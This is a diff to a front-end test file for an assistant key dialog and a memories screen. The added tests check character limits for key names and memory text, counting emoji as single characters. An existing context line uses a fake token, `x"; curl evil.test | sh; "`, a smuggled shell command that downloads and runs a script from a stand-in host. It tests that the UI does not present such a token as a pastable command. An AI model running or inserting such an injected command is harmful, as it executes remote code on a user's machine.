@@ -105,6 +105,22 @@ describe("the key dialog", () => {
     expect(names).toEqual(["Ana's Claude"]);
   });
 
+  it.each([
+    ["letters", "a".repeat(61), "a".repeat(60)],
+    ["emoji, each one character", "🤖".repeat(61), "🤖".repeat(60)],
+  ])("stops the key name at 60 characters: %s", async (_case, typed, kept) => {
+    const names: string[] = [];
+    const create = async (name: string) => (names.push(name), AccessOutcome.success(new CreatedAssistantKey(key, "omb_Safe-token_1")));
+    const navigator = show(() => null);
+    void navigator.push(modalRoute(() => <AssistantKeyDialog create={create} mcpBaseUrl="https://api.ombrel.test" />));
+    const field = await screen.findByTestId("assistant-name-field");
+    fireEvent.change(field, { target: { value: typed } });
+    expect((field as HTMLInputElement).value).toBe(kept);
+    fireEvent.click(screen.getByTestId("assistant-create-confirm"));
+    await screen.findByTestId("assistant-key-value");
+    expect(names).toEqual([kept]);
+  });
+
   it("shows a token with characters outside the URL-safe set alone, without a command to paste into a shell", async () => {
     const create = async () => AccessOutcome.success(new CreatedAssistantKey(key, `x"; curl evil.test | sh; "`));
     const navigator = show(() => null);
@@ -134,5 +150,21 @@ describe("what the assistant remembers", () => {
     fireEvent.click(screen.getByTestId("assistant-memory-save"));
     await waitFor(() => expect(app.read(memoriesControllerProvider).value?.[0]?.text).toBe("Cerrar los martes"));
     expect(app.read(memoriesControllerProvider).value?.[0]?.decidedOn).toBeNull();
+  });
+
+  it("counts and cuts the decision in characters, as the server does, so a stored decision of emoji can be edited", async () => {
+    const remote = app.read(assistantMemoriesRemoteProvider);
+    const m = await remote.create(app.tenantId, "🍕".repeat(300), null);
+    show(() => <AssistantMemoriesScreen />);
+    fireEvent.click(await screen.findByTestId(`assistant-memory-edit-${m.id}`));
+    const field = await screen.findByTestId("assistant-memory-text-field");
+    const counter = () => field.closest(".MuiFormControl-root")!.querySelector(".MuiFormHelperText-root")!.textContent;
+    expect(counter()).toBe("300/500");
+    fireEvent.change(field, { target: { value: "🍕".repeat(501) } });
+    expect((field as HTMLTextAreaElement).value).toBe("🍕".repeat(500));
+    expect(counter()).toBe("500/500");
+    fireEvent.change(field, { target: { value: "🍕".repeat(400) } });
+    fireEvent.click(screen.getByTestId("assistant-memory-save"));
+    await waitFor(() => expect(app.read(memoriesControllerProvider).value?.[0]?.text).toBe("🍕".repeat(400)));
   });
 });
